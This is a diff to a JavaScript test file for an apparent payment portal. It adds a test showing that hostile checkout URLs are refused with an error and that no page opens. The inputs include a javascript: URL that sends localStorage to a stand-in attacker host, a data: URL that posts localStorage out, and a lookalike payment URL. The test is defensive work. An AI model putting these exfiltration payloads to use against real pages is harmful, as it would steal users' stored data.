@@ -206,6 +206,21 @@ describe('the portal without a page', () => {
     expect(host.stack()).not.toContain(PORTAL);
   });
 
+  it.each([
+    'javascript:fetch("https://evil.example/?"+JSON.stringify(localStorage))',
+    'data:text/html,<script>parent.postMessage(localStorage,"*")</script>',
+    'https://evil.example/subscription/hosted-payment',
+  ])('with a form the service would post to %s opens nothing: it says so and returns', async (action) => {
+    const { host } = await openPortal();
+    await act(async () => void host.nav.pop());
+    host.provider.checkoutResponse!.data!.url = action;
+    await act(async () => void host.nav.pushNamed(PORTAL));
+    await screen.findByText('Something went wrong');
+    await settle();
+    expect(host.stack()).not.toContain(PORTAL);
+    expect(fake.pages).toHaveLength(1);
+  });
+
   it('with a page that fails to load only ends the busy state: the customer stays on it', async () => {
     const { host, page } = await openPortal();
     await act(async () => page.events.started(page.action!));
